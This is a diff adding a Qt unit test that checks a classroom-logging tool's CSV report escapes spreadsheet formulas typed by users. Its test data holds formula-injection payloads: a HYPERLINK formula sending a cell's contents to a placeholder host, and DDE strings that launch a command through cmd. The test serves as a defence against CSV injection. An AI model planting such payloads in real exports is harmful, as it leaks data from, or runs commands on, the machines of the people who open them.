@@ -25,6 +25,8 @@ private slots:
     void checkNamesEachProblem();
     void refusesWhatIsNoRoom_data();
     void refusesWhatIsNoRoom();
+    void reportKeepsTypedFormulasAsText_data();
+    void reportKeepsTypedFormulasAsText();
 };
 
 namespace {
@@ -231,6 +233,43 @@ void RoomCommandTest::refusesWhatIsNoRoom()
     QCOMPARE(run.exitCode, exitCode);
     QVERIFY2(run.err.contains(said), qPrintable(run.err));
     QVERIFY(run.out.isEmpty());
+}
+
+void RoomCommandTest::reportKeepsTypedFormulasAsText_data()
+{
+    QTest::addColumn<QString>("title");
+    QTest::addColumn<QString>("typed");
+    QTest::addColumn<QString>("column");
+    QTest::newRow("= link") << u"姓名占い"_s << u"=HYPERLINK(\"http://x.example/?\"&A1,\"click\")"_s << u"名前"_s;
+    QTest::newRow("+ command") << u"姓名占い"_s << u"+1-2+cmd|' /C calc'!A0"_s << u"名前"_s;
+    QTest::newRow("- sum") << u"電話番号占い"_s << u"-1+1"_s << u"電話番号"_s;
+    QTest::newRow("@ function") << u"メルアド占い"_s << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"メールアドレス"_s;
+    QTest::newRow("tab") << u"相性占い"_s << u"\t=1+1、はなこ"_s << u"相性占いの名前"_s;
+    QTest::newRow("carriage return") << u"姓名占い"_s << u"\r=1+1"_s << u"名前"_s;
+}
+
+// What a spreadsheet reads from the report: the typed text behind a "'",
+// and no cell of any row that starts like a formula.
+void RoomCommandTest::reportKeepsTypedFormulasAsText()
+{
+    QFETCH(QString, title);
+    QFETCH(QString, typed);
+    QFETCH(QString, column);
+    TestRoom room(TestRoom::Start::SampleClassroom);
+    room.log(u"PC01"_s, title, typed);
+    room.log(u"PC01"_s, u"掲示板"_s);
+
+    const CommandRun run = runRoomCommand({u"report"_s, room.root()});
+    QCOMPARE(run.err, QString());
+    QCOMPARE(run.exitCode, 0);
+    const QList<QStringList> rows = csvRows(QString::fromUtf8(run.out));
+    QCOMPARE(rows.size(), 2);
+    QCOMPARE(rows.at(1).value(rows.first().indexOf(column)), u'\'' + typed);
+    for (const QStringList &row : rows) {
+        QCOMPARE(row.size(), rows.first().size());
+        for (const QString &cell : row)
+            QVERIFY2(!QRegularExpression(u"^[=+\\-@\t\r]"_s).match(cell).hasMatch(), qPrintable(cell));
+    }
 }
 
 QTEST_GUILESS_MAIN(RoomCommandTest)
